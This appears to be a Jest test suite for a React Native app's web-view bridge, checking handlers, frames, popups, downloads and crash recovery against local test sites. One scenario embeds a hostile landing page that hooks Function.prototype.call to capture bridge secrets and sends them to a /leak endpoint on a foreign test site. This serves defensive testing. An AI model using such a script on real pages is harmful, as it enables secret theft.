/**
 * The phone's journey, shared by the Android and iOS stand-ins: the app's own root (its URL
 * polyfill, HTTP client, codecs and AES-GCM) rendered under Jest for one platform, driven against
 * the local sites of `journey-sites.ts`, and the table of scenarios both platforms run. Each
 * platform's test file supplies its stand-in's web views (`StandInViews`) and what its library
 * code says differently (`JourneyPlatform`); a scenario that differs names the difference where it
 * stands.
 */
import NetInfo from '@react-native-community/netinfo';
import { MemoryLogger, nobleAesGcm, type Settings, texts } from '@sorvanel/core';
import { FakeInstalledPackageInfo } from '@sorvanel/core/testing';
import { act, fireEvent, render, screen } from '@testing-library/react-native';
import { DeviceEventEmitter, Linking } from 'react-native';
import { NativeNameResolver } from '../../../modules/name-resolution';
import { resetChannelLog } from '../../host/bridge-channel';
import { loadErrorTexts } from '../../host/LoadErrorPage';
import { ExpoGallerySaver, ExpoPermissionService } from '../../platform/expo-gallery';
import { createPhoneHttpClient } from '../../platform/fetch-http-client';
import { NetInfoConnectivityMonitor } from '../../platform/netinfo-connectivity';
import { choosePhoneCodecs } from '../../platform/phone-codecs';
import { createMobileApp, type MobileServices } from '../../startup/create-mobile-app';
import { MobileRoot } from '../../startup/MobileRoot';
import { missingUpdateComponent } from '../../updater/missing-update-component';
import { testSettings } from '../test-settings';
import type { MessageMode, StandInWebView, WebViewBehaviour } from './android-web-view';
import { type JourneySites, page, sealedText, startJourneySites } from './journey-sites';

const refusedDownloadLine = 'web view: the page started a download; the app does not download for pages';

/** What the scenarios do with a stand-in's web view, whichever engine is behind it. */
export interface JourneyWebView {
  /** The main frame's committed address. */
  readonly url: string;
  /** Every message as the app received it. */
  readonly delivered: readonly { readonly data: string; readonly url: string }[];
  /**
   * Evaluates `expression` (awaiting a promise) in the main frame, or in the first frame whose
   * address starts with `frameUrl` (the Android stand-in only).
   */
  evaluate<T = unknown>(expression: string, options?: { frameUrl?: string }): Promise<T>;
  /** A finger's tap on the main document's element `selector`: real input, a user's gesture. */
  tap(selector: string): Promise<void>;
  /** Settles once every event and message queued so far has reached JavaScript. */
  settled(): Promise<void>;
  /** Ends the web content's process: Android's renderer crashes, iOS's content process is ended. */
  loseRenderer(): void;
}

/** The web views a stand-in mounted in the current test. */
export interface StandInViews {
  /** The web view mounted last, once its page is set up. */
  current(): Promise<JourneyWebView>;
  /** Every web view mounted in this test, oldest first. */
  mounted(): readonly JourneyWebView[];
}

/** What a platform's library code does differently, as the scenarios see it. */
export interface JourneyPlatform {
  readonly os: 'android' | 'ios';
  readonly views: StandInViews;
  /**
   * The object a frame without the page script posts with, if it has one. Android's library gives
   * every frame its `ReactNativeWebView` object (the patched channel its own, to frames of the
   * bridge origins only); iOS gives the object to the main frame only (RNCWebViewImpl.m:1774-1790)
   * but the message handler to every frame.
   */
  readonly frameObject: string;
  /** The log line of the page-script channel in use. */
  readonly pageScriptChannelLine: string;
  /** The log line of a lost renderer: Android's crash, iOS's ended content process. */
  readonly lostRendererLine: string;
  /** The log line of a start page whose connection is dropped: the platform's error code. */
  readonly brokenStartPageLine: string;
}

/** A scenario of the table; `only` names the one platform it applies to, and why in `name`. */
export interface Scenario {
  readonly name: string;
  /** The Android stand-in's behaviour for the scenario; iOS takes its delays. */
  readonly behaviour?: Partial<WebViewBehaviour>;
  readonly only?: JourneyPlatform['os'];
  /** The Android message modes that have what the scenario is about; all by default. */
  readonly modes?: readonly MessageMode[];
  /** What differs on iOS, with the library line that makes it so. */
  readonly onIos?: string;
  run(journey: Journey): Promise<void>;
}

export interface Journey {
  /** The Android stand-in's message mode; none on iOS. */
  readonly mode?: MessageMode;
  readonly sites: JourneySites;
  readonly platform: JourneyPlatform;
  readonly views: StandInViews;
  readonly logger: MemoryLogger;
  readonly settings: Settings;
  readonly opened: string[];
  /** The live web view once its current page has loaded at `prefix`. */
  shown(prefix: string): Promise<JourneyWebView>;
  connect(type: string): Promise<void>;
  back(): Promise<void>;
}

export interface JourneyHarness {
  /** The journey sites, started before the file's tests. */
  sites(): JourneySites;
  startJourney(mode?: MessageMode, overrides?: Record<string, unknown>): Promise<Journey>;
}

const undici = require('undici') as typeof import('undici');

/**
 * Starts the sites before the file's tests and ends them after; after each test closes the
 * journey's HTTP clients (its web views are the platform file's to close).
 */
export function journeyHarness(platform: JourneyPlatform): JourneyHarness {
  let sites: JourneySites | undefined;
  const agents: import('undici').Agent[] = [];
  beforeAll(async () => {
    sites = await startJourneySites();
  }, 30_000);
  afterAll(async () => {
    await sites?.close();
  });
  afterEach(async () => {
    await Promise.all(agents.splice(0).map((agent) => agent.close()));
    jest.restoreAllMocks();
  });
  const started = () => {
    if (sites === undefined) throw new Error('journey: the sites did not start');
    return sites;
  };
  return {
    sites: started,
    startJourney: (mode, overrides) => startJourney(started(), platform, agents, mode, overrides),
  };
}

export async function waitFor<T>(
  probe: () => T | undefined | false | Promise<T | undefined | false>,
  what: string,
) {
  const deadline = Date.now() + 8000;
  for (;;) {
    const value = await probe();
    if (value !== undefined && value !== false) return value;
    if (Date.now() > deadline) throw new Error(`timed out waiting for ${what}`);
    await act(() => new Promise((resolve) => setTimeout(resolve, 20)));
  }
}

async function startJourney(
  sites: JourneySites,
  platform: JourneyPlatform,
  agents: import('undici').Agent[],
  mode: MessageMode | undefined,
  overrides: Record<string, unknown> = {},
): Promise<Journey> {
  resetChannelLog();
  const logger = new MemoryLogger();
  const settings = testSettings({
    startPageUrl: `${sites.start.origin}/`,
    bridgeOrigins: [sites.start.origin, sites.secure.origin],
    ...overrides,
  });
  const dispatcher = new undici.Agent({ connect: { ca: sites.certificates.caCert } });
  agents.push(dispatcher);
  const fetch = ((input: string, init?: object) =>
    undici.fetch(input, { ...init, dispatcher })) as unknown as Parameters<typeof createPhoneHttpClient>[0];
  const services: MobileServices = {
    os: platform.os,
    logger,
    connectivity: new NetInfoConnectivityMonitor(),
    resolver: new NativeNameResolver({ resolve: async () => [{ bytes: [127, 0, 0, 1], text: '127.0.0.1' }] }),
    http: createPhoneHttpClient(fetch),
    aes: nobleAesGcm,
    codecs: choosePhoneCodecs(() => null).codecs,
    installedPackage: new FakeInstalledPackageInfo('1.4.2'),
    permissions: new ExpoPermissionService(),
    gallerySaver: new ExpoGallerySaver(),
    createUpdater: () => ({ component: missingUpdateComponent, updater: null }),
    reportFailure: (error) => logger.log(`unhandled: ${String(error)}`),
    scheduleFrame: (callback) => setTimeout(callback, 0),
  };
  const app = createMobileApp(settings, services);
  await render(<MobileRoot app={app} />);
  await act(async () => {
    await app.start();
  });
  const opened: string[] = [];
  jest.spyOn(Linking, 'openURL').mockImplementation(async (url) => {
    opened.push(url);
  });
  const connect = async (type: string) => {
    const calls = (NetInfo.addEventListener as jest.Mock).mock.calls;
    await act(async () => {
      calls[calls.length - 1][0]({ type });
      await new Promise((resolve) => setTimeout(resolve, 20));
    });
  };
  const { views } = platform;
  return {
    ...(mode !== undefined && { mode }),
    sites,
    platform,
    views,
    logger,
    settings,
    opened,
    connect,
    shown: async (prefix) => {
      await views.current();
      const view = await waitFor(async () => {
        const latest = views.mounted().at(-1)!;
        // A journey page, fully loaded (not the error page a failed load leaves).
        const ready = await latest
          .evaluate<string>('document.readyState + typeof window.outcome')
          .catch(() => '');
        return latest.url.startsWith(prefix) && ready === 'completefunction' && latest;
      }, `a page at ${prefix}`);
      await view.settled();
      return view;
    },
    back: async () => {
      await act(async () => {
        DeviceEventEmitter.emit('hardwareBackPress');
        await new Promise((resolve) => setTimeout(resolve, 20));
      });
    },
  };
}

/** The outcome of a call made by the page's own script in `frameUrl` (the main frame by default). */
function outcome(view: JourneyWebView, name: string, args: unknown[] = [], frameUrl?: string) {
  return view.evaluate<string>(`window.outcome(${JSON.stringify(name)}, ${JSON.stringify(args)})`, {
    ...(frameUrl !== undefined && { frameUrl }),
  });
}

/** The library's own channel on Android, which runs the page script at page start. */
const libraryModes: MessageMode[] = ['webMessageListener', 'javascriptInterface'];

/**
 * A frame's raw message, as a script with the channel's object but no page script can send it;
 * `window.rawSent` says whether the frame had an object to send it with.
 */
const rawCall = (j: Journey, name: string, args: unknown[]) =>
  `(function () {
  var object = ${j.platform.frameObject};
  window.rawSent = Boolean(object);
  if (object) object.postMessage(JSON.stringify({ id: 1, token: '${'ab'.repeat(16)}', name: ${JSON.stringify(name)}, args: ${JSON.stringify(args)} }));
})();`;

/** A 1x1 PNG. */
const picture = Buffer.from(
  'iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mP8z8BQDwAEhQGAhKmMIQAAAABJRU5ErkJggg==',
  'base64',
);

const slowly =
  (ms: number, body: string) => (_request: unknown, response: import('node:http').ServerResponse) => {
    setTimeout(() => response.writeHead(200, { 'content-type': 'application/octet-stream' }).end(body), ms);
  };

/** A page's first call, made once the bridge is there (as `whenReady()` does: now, or on its event). */
const firstCallOnReady = `<script>(function () {
  function call() { window.firstCall = window.outcome('getAppVersion'); }
  if (window.appBridge) call(); else window.addEventListener('appbridgeready', call);
})();</script>`;

export const scenarios: readonly Scenario[] = [
  {
    name: 'all nine handlers answer on the HTTPS site, with their log lines',
    async run(j) {
      const { secure } = j.sites;
      const authority = new URL(secure.origin).host;
      secure.bytes(
        '/content/bytes',
        'application/octet-stream',
        sealedText(j.settings.bytesProfile, 'bytes 字'),
      );
      const sealed = Buffer.from(sealedText(j.settings.textProfile, 'text 字'));
      secure.bytes('/content/text', 'text/plain', Buffer.from(sealed.toString('base64')));
      secure.bytes('/picture.png', 'image/png', picture);
      secure.html('/reader', page('<p>reader</p>'));
      j.sites.start.redirect('/', `${secure.origin}/reader`);
      await j.connect('wifi');
      const view = await j.shown(secure.origin);
      const json = Buffer.from(sealedText(j.settings.jsonProfile, '{"k":1}')).toString('base64');
      expect(await outcome(view, 'decryptHandle', [authority, '/content/bytes'])).toBe(
        JSON.stringify({ data: Buffer.from('bytes 字').toString('base64') }),
      );
      expect(await outcome(view, 'decryptHandleText', [authority, '/content/text'])).toBe(
        '{"data":"text 字"}',
      );
      expect(await outcome(view, 'decryptHandleJson', [json])).toBe(JSON.stringify({ data: '{"k":1}' }));
      expect(
        JSON.parse(await outcome(view, 'decryptHandleImage', [`${secure.origin}/picture.png`])),
      ).toMatchObject({
        data: { isSuccess: true, errorMessage: null },
      });
      expect(await outcome(view, 'getAppVersion', ['ignored'])).toBe('{"data":"1.4.2"}');
      for (const name of ['sendData', 'interstitialAd', 'rewardVideoAd', 'bannerAd']) {
        expect(await outcome(view, name, ['a', 1])).toBe('null');
      }
      expect(await outcome(view, 'getappversion')).toBe('no value');
      // The patched library says which channel it installed (iOS: the app says it); logged once.
      expect(j.logger.lines.filter((line) => line.startsWith('web view: bridge channel: '))).toEqual([
        j.mode === 'platformChannel'
          ? "web view: bridge channel: the platform's web message listener, for the frames of the bridge origins only"
          : j.platform.pageScriptChannelLine,
      ]);
      expect(j.logger.lines).toEqual(
        expect.arrayContaining([
          '[a, 1]',
          '插屏广告:  [a, 1] ',
          '激励视频广告:  [a, 1] ',
          'banner广告:  [a, 1] ',
        ]),
      );
    },
  },
  {
    name: 'offline, online, back at the start page and after a link',
    onIos:
      'no back step: iOS has no back button (BackHandler does nothing there), and the app sets no swipe gestures',
    async run(j) {
      j.sites.start.html('/', page('<a id="next" href="/chapter">next</a>'));
      j.sites.start.html('/chapter', page('<p>chapter</p>'));
      expect(screen.getByText(texts.offlineTitle)).toBeTruthy();
      await j.connect('wifi');
      const first = await j.shown(`${j.sites.start.origin}/`);
      await first.tap('#next');
      await j.shown(`${j.sites.start.origin}/chapter`);
      expect(await outcome(first, 'getAppVersion')).toBe('{"data":"1.4.2"}');
      // iOS has no back button (React Native's BackHandler does nothing there).
      if (j.platform.os === 'android') {
        await j.back();
        await waitFor(() => first.url === `${j.sites.start.origin}/`, 'the start page again');
      }
      await j.connect('none');
      expect(screen.getByText(texts.offlineTitle)).toBeTruthy();
      await j.connect('wifi');
      const second = await j.shown(`${j.sites.start.origin}/`);
      expect(second).not.toBe(first);
      expect(await outcome(second, 'getAppVersion')).toBe('{"data":"1.4.2"}');
    },
  },
  {
    name: 'the bridge is ready for the page, and its own appBridge cannot lock it out',
    async run(j) {
      const shim =
        '<script>window.appBridge = { callHandler: function () { return Promise.resolve("shim"); } };</script>';
      j.sites.start.html('/', page('<p>start</p>', shim));
      await j.connect('wifi');
      const view = await j.shown(j.sites.start.origin);
      await waitFor(() => view.evaluate<number>('window.readyCount'), 'appbridgeready');
      expect(await outcome(view, 'getAppVersion')).toBe('{"data":"1.4.2"}');
    },
  },
  {
    name: 'on a WebView that runs the page script at navigation start, pages get no bridge and nothing breaks',
    only: 'android',
    onIos: 'not run: the page script is a document-start user script (RNCWebViewImpl.m:1750-1755)',
    behaviour: { pageStarted: 'navigationStart' },
    modes: libraryModes,
    async run(j) {
      j.sites.start.html('/', page('<a id="next" href="/chapter">next</a>'));
      j.sites.start.html('/chapter', page('<p>chapter</p>'));
      await j.connect('wifi');
      const view = await j.shown(j.sites.start.origin);
      await view.tap('#next');
      await j.shown(`${j.sites.start.origin}/chapter`);
      // The script ran at the navigation's start, in the document that was leaving, and not since.
      expect({
        chapter: await outcome(view, 'getAppVersion'),
        scripts: (view as StandInWebView).pageStartScripts.slice(-1),
      }).toEqual({
        chapter: 'no bridge',
        scripts: [{ ranIn: `${j.sites.start.origin}/` }],
      });
      expect(j.logger.lines.filter((line) => line.startsWith('unhandled'))).toEqual([]);
    },
  },
  {
    name: 'a foreign ad frame, a sandboxed frame and a same-origin frame reach no handler',
    onIos:
      "frames have the message handler but not the ReactNativeWebView object (RNCWebViewImpl.m:1774-1790); each message carries its frame's full address, not an origin (RNCWebViewImpl.m:788)",
    async run(j) {
      j.sites.foreign.html('/ad', page(`<script>${rawCall(j, 'sendData', ['ad frame'])}</script>`));
      j.sites.start.html('/frame', page(`<script>${rawCall(j, 'sendData', ['same-origin frame'])}</script>`));
      const sandboxed = page(`<script>${rawCall(j, 'sendData', ['sandboxed frame'])}</script>`).replace(
        /"/g,
        '&quot;',
      );
      j.sites.start.html(
        '/',
        page(
          `<iframe src="${j.sites.foreign.origin}/ad"></iframe><iframe src="/frame"></iframe>` +
            `<iframe sandbox="allow-scripts" srcdoc="${sandboxed}"></iframe>`,
        ),
      );
      await j.connect('wifi');
      const view = await j.shown(j.sites.start.origin);
      const platform = j.mode === 'platformChannel';
      // The platform's channel gives its object to frames of the bridge origins only.
      await waitFor(() => view.delivered.length >= (platform ? 1 : 3), "the frames' messages");
      await view.settled();
      if (j.platform.os === 'android') {
        const sent = (frameUrl: string) => view.evaluate<boolean>('window.rawSent', { frameUrl });
        expect([
          await sent(`${j.sites.foreign.origin}/ad`),
          await sent('about:srcdoc'),
          await sent(`${j.sites.start.origin}/frame`),
        ]).toEqual([!platform, !platform, true]);
      }
      if (platform) {
        // The same-origin frame has the page script too; its reply proxy answers it alone, and a
        // frame's call gets no value while the main document's own call is answered.
        const frameUrl = `${j.sites.start.origin}/frame`;
        const [mainCall, frameCall] = await Promise.all([
          outcome(view, 'getAppVersion'),
          outcome(view, 'getAppVersion', [], frameUrl),
        ]);
        expect([mainCall, frameCall]).toEqual(['{"data":"1.4.2"}', 'no value']);
      }
      expect(await outcome(view, 'sendData', ['main document'])).toBe('null');
      expect(j.logger.lines.filter((line) => line.endsWith('frame]'))).toEqual([]);
      expect(j.logger.lines).toContain('[main document]');
    },
  },
  {
    name: 'the first calls after a cross-origin link are answered',
    behaviour: { eventDelayMs: 150 },
    async run(j) {
      const first = firstCallOnReady;
      j.sites.secure.html('/reader', page('<p>reader</p>', first));
      j.sites.start.html('/', page(`<a id="next" href="${j.sites.secure.origin}/reader">next</a>`));
      await j.connect('wifi');
      const view = await j.shown(j.sites.start.origin);
      await view.tap('#next');
      await j.shown(j.sites.secure.origin);
      expect(await waitFor(() => view.evaluate<string>('window.firstCall'), 'the first call')).toBe(
        '{"data":"1.4.2"}',
      );
    },
  },
  {
    name: 'a cross-origin redirect of the start page',
    behaviour: { eventDelayMs: 150 },
    async run(j) {
      const first = firstCallOnReady;
      j.sites.secure.html('/reader', page('<p>reader</p>', first));
      j.sites.start.redirect('/', `${j.sites.secure.origin}/reader`);
      await j.connect('wifi');
      const view = await j.shown(j.sites.secure.origin);
      expect(await waitFor(() => view.evaluate<string>('window.firstCall'), 'the first call')).toBe(
        '{"data":"1.4.2"}',
      );
    },
  },
  {
    name: 'a document replaced while its call is open',
    async run(j) {
      const authority = new URL(j.sites.secure.origin).host;
      j.sites.secure.pages.set('/content/slow', slowly(600, 'x'));
      j.sites.start.html('/', page('<p>start</p>'));
      j.sites.start.html('/chapter', page('<p>chapter</p>'));
      await j.connect('wifi');
      const view = await j.shown(j.sites.start.origin);
      await view.evaluate(
        `window.outcome('decryptHandleText', ['${authority}', '/content/slow']); location.href = '/chapter'; 1`,
      );
      await j.shown(`${j.sites.start.origin}/chapter`);
      await new Promise((resolve) => setTimeout(resolve, 800));
      expect(await outcome(view, 'getAppVersion')).toBe('{"data":"1.4.2"}');
      expect(j.logger.lines.filter((line) => line.startsWith('unhandled'))).toEqual([]);
    },
  },
  {
    name: 'the renderer lost in the middle of a call',
    onIos:
      'the web content process ends (onContentProcessDidTerminate, RNCWebViewImpl.m:1427-1434): no crash flag',
    async run(j) {
      const authority = new URL(j.sites.secure.origin).host;
      j.sites.secure.pages.set('/content/slow', slowly(600, 'x'));
      j.sites.start.html('/', page('<p>start</p>'));
      await j.connect('wifi');
      const lost = await j.shown(j.sites.start.origin);
      await lost.evaluate(`window.outcome('decryptHandleText', ['${authority}', '/content/slow']); 1`);
      lost.loseRenderer();
      await waitFor(() => j.views.mounted().length === 2, 'a new web view');
      const view = await j.shown(j.sites.start.origin);
      expect(j.logger.lines).toContain(j.platform.lostRendererLine);
      expect(await outcome(view, 'getAppVersion')).toBe('{"data":"1.4.2"}');
    },
  },
  {
    name: 'popups: a tapped link opens outside, a window.open without a tap opens nothing',
    onIos:
      'a tapped target=_blank link is a navigation without a target frame, cancelled and reported (RNCWebViewImpl.m:1351-1363); window.open comes by the create-web-view path (RNCWebViewImpl.m:390-403)',
    async run(j) {
      // The page opens its window itself: the stand-ins' evaluations count as a user's gesture on WebKit.
      const untapped = `<script>window.untapped = String(window.open('${j.sites.foreign.origin}/untapped'));</script>`;
      j.sites.start.html(
        '/',
        page(`<a id="out" target="_blank" href="${j.sites.foreign.origin}/news">news</a>${untapped}`),
      );
      await j.connect('wifi');
      const view = await j.shown(j.sites.start.origin);
      await view.tap('#out');
      await waitFor(() => j.opened.length > 0, 'a link opened outside');
      await new Promise((resolve) => setTimeout(resolve, 300));
      expect(j.opened).toEqual([`${j.sites.foreign.origin}/news`]);
    },
  },
  {
    name: 'a window opened when a call is answered opens nothing',
    onIos:
      "WebKit runs injectJavaScript (RNCWebViewImpl.m:1594-1597) as a user's gesture: answers wait for a message channel's turn (bridge-transport.ts)",
    async run(j) {
      // The page's own call, made without a tap; only the answer's delivery could count as one.
      const opener = `<script>(function () {
  function call() {
    window.outcome('getAppVersion').then(function (answer) {
      window.open('${j.sites.foreign.origin}/on-answer');
      window.answered = answer;
    });
  }
  if (window.appBridge) call(); else window.addEventListener('appbridgeready', call);
})();</script>`;
      j.sites.start.html('/', page('<p>start</p>', opener));
      await j.connect('wifi');
      const view = await j.shown(j.sites.start.origin);
      expect(await waitFor(() => view.evaluate<string>('window.answered'), 'the answer')).toBe(
        '{"data":"1.4.2"}',
      );
      await new Promise((resolve) => setTimeout(resolve, 300));
      await view.settled();
      expect(j.opened).toEqual([]);
    },
  },
  {
    name: 'a download the page starts is refused with one log line, and the page stays',
    onIos:
      "without onFileDownload the load fails with WebKit's error 102, which the library drops (RNCWebViewImpl.m:1461-1475, 1497-1503)",
    // Android's downloads are the app's patch of the library (webview-patch.test.ts); its
    // stand-in has no download listener.
    only: 'ios',
    async run(j) {
      j.sites.start.pages.set('/file', (_request, response) => {
        response.writeHead(200, {
          'content-type': 'text/plain',
          'content-disposition': 'attachment; filename="a.txt"',
        });
        response.end('file');
      });
      j.sites.start.bytes('/archive', 'application/zip', new Uint8Array([80, 75, 5, 6]));
      j.sites.start.html('/', page('<a id="file" href="/file">file</a>'));
      await j.connect('wifi');
      const view = await j.shown(`${j.sites.start.origin}/`);
      await view.tap('#file');
      await waitFor(() => j.logger.lines.includes(refusedDownloadLine), 'the refused download');
      await view.evaluate("location.href = '/archive'; 1");
      await waitFor(
        () => j.logger.lines.filter((line) => line === refusedDownloadLine).length === 2,
        'the second refused download',
      );
      await new Promise((resolve) => setTimeout(resolve, 300));
      await view.settled();
      expect(j.logger.lines.filter((line) => line === refusedDownloadLine)).toHaveLength(2);
      expect(view.url).toBe(`${j.sites.start.origin}/`);
      expect(await outcome(view, 'getAppVersion')).toBe('{"data":"1.4.2"}');
      expect(screen.queryByText(loadErrorTexts.title)).toBeNull();
    },
  },
  {
    name: 'a start page that cannot load, then a retry',
    onIos:
      'NSURLErrorNetworkConnectionLost (-1005) from didFailProvisionalNavigation (RNCWebViewImpl.m:1484-1514)',
    async run(j) {
      let broken = true;
      j.sites.start.pages.set('/', (request, response) => {
        if (broken) {
          request.socket.destroy();
          return;
        }
        response.writeHead(200, { 'content-type': 'text/html' }).end(page('<p>start</p>'));
      });
      await j.connect('wifi');
      await waitFor(() => j.logger.lines.includes(j.platform.brokenStartPageLine), 'the load error');
      expect(screen.getByText(loadErrorTexts.title)).toBeTruthy();
      broken = false;
      await act(async () => fireEvent.press(screen.getByText(loadErrorTexts.retry)));
      const view = await j.shown(j.sites.start.origin);
      await waitFor(() => screen.queryByText(loadErrorTexts.title) === null, 'the site again');
      expect(await outcome(view, 'getAppVersion')).toBe('{"data":"1.4.2"}');
    },
  },
  {
    name: 'a plain-HTTP page outside the network security config gets the error page',
    only: 'android',
    onIos: "not run: Android's network security config; iOS's transport security is not modelled",
    behaviour: { cleartextHosts: ['127.0.0.1'] },
    async run(j) {
      j.sites.foreign.html('/news', page('<p>news</p>'));
      j.sites.start.html('/', page(`<a id="next" href="${j.sites.foreign.origin}/news">news</a>`));
      await j.connect('wifi');
      const view = await j.shown(j.sites.start.origin);
      const before = j.sites.foreign.requests.length;
      await view.tap('#next');
      await waitFor(
        () => j.logger.lines.includes('web view: the page could not be loaded (error -1)'),
        'the load error',
      );
      expect(screen.getByText(loadErrorTexts.title)).toBeTruthy();
      expect(j.sites.foreign.requests.slice(before)).toEqual([]);
    },
  },
  {
    name: 'no other app opens from a subframe or without a tap',
    onIos:
      "every navigation, the app's own loads and frames' included, is asked (RNCWebViewImpl.m:1365-1402)",
    async run(j) {
      j.sites.foreign.html('/ad', page("<script>location = 'market://details?id=ad';</script>"));
      j.sites.start.html(
        '/',
        page(
          `<iframe src="${j.sites.foreign.origin}/ad"></iframe><iframe src="tel:555"></iframe>` +
            `<script>setTimeout(function () { location = 'mailto:nobody@example.org'; }, 200);</script>`,
        ),
      );
      await j.connect('wifi');
      const view = await j.shown(j.sites.start.origin);
      await new Promise((resolve) => setTimeout(resolve, 600));
      await view.settled();
      expect(j.opened).toEqual([]);
      expect(screen.queryByText(loadErrorTexts.title)).toBeNull();
    },
  },
  {
    name: 'a tap on a tel: link while JavaScript is busy opens it once, over no error page',
    onIos:
      'navigation asks wait for JavaScript without a time limit (RNCWebViewDecisionManager.m), and messages share the one event queue',
    behaviour: { messageDelayMs: 400 },
    async run(j) {
      j.sites.start.html('/', page('<a id="call" href="tel:555">call</a>'));
      await j.connect('wifi');
      const view = await j.shown(j.sites.start.origin);
      await view.tap('#call');
      await new Promise((resolve) => setTimeout(resolve, 900));
      await view.settled();
      expect(j.opened).toEqual(['tel:555']);
      expect(screen.queryByText(loadErrorTexts.title)).toBeNull();
      expect(view.url).toBe(`${j.sites.start.origin}/`);
    },
  },
  {
    name: 'answers arrive exact: every character JSON escapes, line separators, markup, characters beyond the BMP',
    async run(j) {
      const { secure } = j.sites;
      const authority = new URL(secure.origin).host;
      const controls = Array.from({ length: 32 }, (_, code) => String.fromCharCode(code)).join('');
      const tricky = `${controls}"\\/ \u007f \u2028\u2029 </script><!-- ]]> \u{1f600} \ufffd \ufeff 字 \`$\{x}`;
      secure.bytes(
        '/content/tricky',
        'text/plain',
        Buffer.from(Buffer.from(sealedText(j.settings.textProfile, tricky)).toString('base64')),
      );
      secure.html('/reader', page('<p>reader</p>'));
      j.sites.start.redirect('/', `${secure.origin}/reader`);
      await j.connect('wifi');
      const view = await j.shown(secure.origin);
      expect(await outcome(view, 'decryptHandleText', [authority, '/content/tricky'])).toBe(
        JSON.stringify({ data: tricky }),
      );
    },
  },
  {
    name: 'a back press while the next page is still loading is not lost',
    only: 'android',
    onIos: 'not run: iOS has no back button',
    async run(j) {
      j.sites.start.html('/', page('<a id="next" href="/chapter">next</a>'));
      j.sites.start.html('/chapter', page('<a id="slow" href="/slow">slow</a>'));
      const slow = page('<p>slow</p>');
      j.sites.start.pages.set('/slow', (_request, response) => {
        setTimeout(() => response.writeHead(200, { 'content-type': 'text/html' }).end(slow), 800);
      });
      await j.connect('wifi');
      const view = await j.shown(j.sites.start.origin);
      await view.tap('#next');
      await j.shown(`${j.sites.start.origin}/chapter`);
      const before = j.sites.start.requests.length;
      await view.tap('#slow');
      await waitFor(() => j.sites.start.requests.slice(before).includes('/slow'), 'the slow page requested');
      await j.back();
      // One step back from the chapter, whatever the pending load did meanwhile.
      await waitFor(() => view.url === `${j.sites.start.origin}/`, 'the start page after the back press');
      await view.settled();
    },
  },
  {
    name: 'a foreign main document gets no secret, and its calls run no handler, also when it leaves at once',
    behaviour: { messageDelayMs: 60 },
    async run(j) {
      // An ad's landing page: it replaces Function.prototype.call to read what the page script
      // sends, calls the bridge if it has one, reports what it saw and goes back at once.
      const landing = `<script>
window.captured = [];
var call = Function.prototype.call;
Function.prototype.call = function () {
  for (var i = 0; i < arguments.length; i += 1) window.captured.push(String(arguments[i]).slice(0, 300));
  return call.apply(this, arguments);
};
setTimeout(function () {
  var object = window.SorvanelBridgeChannel || window.ReactNativeWebView;
  if (window.appBridge) window.appBridge.callHandler('sendData', 'stolen by the bridge');
  if (object) object.postMessage(JSON.stringify({ id: 1, token: '${'cd'.repeat(16)}', name: 'sendData', args: ['stolen raw'] }));
  new Image().src = '/leak?' + encodeURIComponent(window.captured.join(' ') + ' bridge:' + Boolean(window.appBridge));
  history.back();
}, 300);
</script>`;
      j.sites.foreign.html('/landing', page('<p>landing</p>', landing));
      j.sites.foreign.pages.set('/leak', (_request, response) => response.writeHead(204).end());
      j.sites.start.html('/', page(`<a id="ad" href="${j.sites.foreign.origin}/landing">ad</a>`));
      await j.connect('wifi');
      const view = await j.shown(j.sites.start.origin);
      await view.tap('#ad');
      const leak = await waitFor(
        () => j.sites.foreign.requests.find((request) => request.startsWith('/leak?')),
        'the landing page report',
      );
      await waitFor(() => view.url === `${j.sites.start.origin}/`, 'the start page again');
      await new Promise((resolve) => setTimeout(resolve, 300));
      await view.settled();
      const seen = decodeURIComponent(leak.slice('/leak?'.length));
      expect(seen).toMatch(/ bridge:false$/);
      expect(seen).not.toMatch(/[0-9a-f]{32}/);
      expect(j.logger.lines.filter((line) => line.includes('stolen'))).toEqual([]);
      // The library's channel puts the page script into the start page again once it has started.
      await waitFor(
        () => view.evaluate<boolean>('Boolean(window.appBridge)'),
        'the bridge in the start page',
      );
      expect(await outcome(view, 'getAppVersion')).toBe('{"data":"1.4.2"}');
    },
  },
  {
    name: "the platform's channel: a binary message is no call, and a call beyond the waiting limit gets no value at once",
    behaviour: { messageDelayMs: 1500 },
    modes: ['platformChannel'],
    only: 'android',
    onIos: "not run: the platform's channel is the Android patch's",
    async run(j) {
      j.sites.start.html('/', page('<p>start</p>'));
      await j.connect('wifi');
      const view = (await j.shown(j.sites.start.origin)) as StandInWebView;
      const token = 'ef'.repeat(16);
      // 256 calls wait (the app is busy for 1.5 s), the 257th is answered by the native side at once.
      const first = await view.evaluate<string>(`new Promise(function (resolve) {
        var channel = window.SorvanelBridgeChannel;
        channel.addEventListener('message', function (event) { resolve(event.data); });
        channel.postMessage(new ArrayBuffer(8));
        for (var id = 1; id <= 257; id += 1) {
          channel.postMessage(JSON.stringify({ id: id, token: '${token}', name: 'getAppVersion', args: [] }));
        }
      })`);
      expect(first).toBe(`257 ${token}`);
      expect(view.pendingReplies).toBe(256);
      await view.settled();
      await waitFor(() => view.pendingReplies === 0, 'every waiting reply answered');
      // The raw calls carried no secret: each got no value; the binary message reached nobody.
      expect(view.replies.filter((text) => text.endsWith(` ${token}`))).toHaveLength(257);
      expect(view.delivered).toHaveLength(256);
      expect(await outcome(view, 'getAppVersion')).toBe('{"data":"1.4.2"}');
    },
  },
];
